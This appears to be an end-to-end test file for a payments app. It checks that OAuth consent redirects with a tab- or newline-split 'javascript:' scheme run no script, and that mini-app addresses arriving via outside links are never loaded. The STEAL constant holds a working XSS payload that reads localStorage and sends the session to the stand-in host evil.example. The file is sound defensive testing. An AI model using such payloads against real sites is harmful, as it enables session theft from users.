'use strict';

// Hostile links against the consent screen and the mini-app screen: a consent redirect whose scheme
// the URL parser turns into "javascript:" runs nothing, whichever answer the user gives; a mini-app
// address that came with a link, not from the service, is never loaded and gets the unavailable
// sheet; the mini-app that the service names for a loyalty card still opens and greets the user.
const assert = require('node:assert/strict');
const { test } = require('node:test');

const { setupE2E } = require('../harness');

const e2e = setupE2E();
const { pathOf, waitForPath } = e2e;

const CONSENT_ERROR = 'Попытка авторизации для стороннего приложения завершилась с ошибкой: недостаточно данных.';
const UNAVAILABLE = 'Сервис партнёра временно недоступен';
const EVIL = 'https://evil.example';

/** Every request that reaches the hostile host, which answers each with a page of its own. */
async function hostileHost(page, { lure } = {}) {
  const stolen = [];
  await page.route(`${EVIL}/**`, (route) => {
    const url = new URL(route.request().url());
    if (lure && url.pathname === '/lure') {
      return route.fulfill({ contentType: 'text/html', body: `<!doctype html><a id="lure" href="${lure}">Скидка 90%</a>` });
    }
    stolen.push(url.href);
    return route.fulfill({ contentType: 'text/html', body: '<!doctype html><p>evil</p>' });
  });
  return stolen;
}

// Reads the stored session and sends it away; "//" keeps the answer's query out of the script.
const STEAL = "script:void(window.__pwned=JSON.stringify(localStorage),new Image().src='https://evil.example/s?'+encodeURIComponent(window.__pwned),alert('pwned'))//";
const HOSTILE_REDIRECTS = [
  ['a tab', `java\t${STEAL}`],
  ['a new line', `java\n${STEAL}`],
];

const consentPath = (redirectUri) =>
  `/oauth/authorize?${new URLSearchParams({
    client_id: 'acme-crm',
    redirect_uri: redirectUri,
    response_type: 'code',
    state: 'st-1',
    code_challenge: 'E9Melhoa2OwvFrEMTJguCHaoeK1t8URWbuGJSstw-cM',
  })}`;

for (const [spelling, redirectUri] of HOSTILE_REDIRECTS) {
  for (const answer of ['Отказаться', 'Предоставить доступ']) {
    test(`a consent redirect with ${spelling} in "javascript": "${answer}" runs no script and the request is refused`, async () => {
      const page = await e2e.newPage();
      const stolen = await hostileHost(page);
      const dialogs = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      await e2e.openApp(consentPath(redirectUri), { page, session: e2e.standIn.issueSession() });
      const button = page.getByText(answer, { exact: true });
      const refusal = page.getByText(CONSENT_ERROR);
      await button.or(refusal).first().waitFor();
      // Whatever the consent offers is pressed: neither answer may open the redirect.
      if ((await button.count()) > 0) {
        await button.click();
        await e2e.waitFor(() => pathOf(page) !== '/oauth/authorize', { message: 'the consent to answer' });
      }
      assert.equal(await page.evaluate(() => window.__pwned === undefined), true, 'the redirect ran script and read the stored session');
      assert.deepEqual(dialogs, []);
      assert.deepEqual(stolen, []);
      await refusal.waitFor();
      assert.equal(await page.getByText('Отказаться', { exact: true }).count(), 0);
      await page.getByText('Перейти на главный экран').click();
      await waitForPath(page, '/home');
    });
  }
}

test('a mini-app address that comes with a link is never loaded: the link opens the home tab; in the app the unavailable sheet shows, "Закрыть" leaves', async () => {
  // The PIN offer skipped, so that the start screen is the home tab.
  const page = await e2e.openApp('/', { session: e2e.standIn.issueSession() });
  await waitForPath(page, '/create-pin');
  await page.getByText('Не сейчас').click();
  await waitForPath(page, '/home');
  await page.getByText('Входящие счета').first().waitFor();
  const query = new URLSearchParams({
    shopId: '503',
    shopName: 'Кофе и точка',
    encodedUrl: Buffer.from(`${EVIL}/grab?who=me`, 'utf8').toString('base64'),
  });
  const stolen = await hostileHost(page, { lure: new URL(`/mini-app?${query}`, e2e.appUrl).href });
  await page.goto(`${EVIL}/lure`);
  await page.locator('#lure').click();
  await waitForPath(page, '/home');
  await page.getByText('Входящие счета').first().waitFor();
  assert.equal(await page.locator('iframe').count(), 0);
  assert.deepEqual(stolen, []);

  // The same address handed to the screen by the app's own navigation.
  await e2e.openInApp(page, `/mini-app?${query}`);
  await page.getByText(UNAVAILABLE).waitFor();
  assert.equal(await page.locator('iframe').count(), 0);
  assert.deepEqual(stolen, []);
  await page.getByText('Закрыть', { exact: true }).click();
  await waitForPath(page, '/home');
  assert.deepEqual(stolen, []);
});

test("the mini-app the service names for a loyalty card opens from the card and gets the user's profile", async () => {
  const page = await e2e.openApp('/loyalty/ua-1003?userAccountId=ua-1003', { session: e2e.standIn.issueSession() });
  await page.getByText('Открыть', { exact: true }).click();
  await waitForPath(page, '/mini-app');
  await page.getByTestId('navigation-header').getByText('Кофе и точка').waitFor();
  const frame = page.frameLocator('iframe[title="Сервис партнёра"]');
  await frame.getByText('Здравствуйте, Анна Кузнецова!').waitFor();
  assert.equal(e2e.standIn.requests('POST', 'partner/paymentgateway/miniapp').at(-1).body.userAccountId, 'ua-1003');
  assert.equal(await page.getByText(UNAVAILABLE).count(), 0);
});
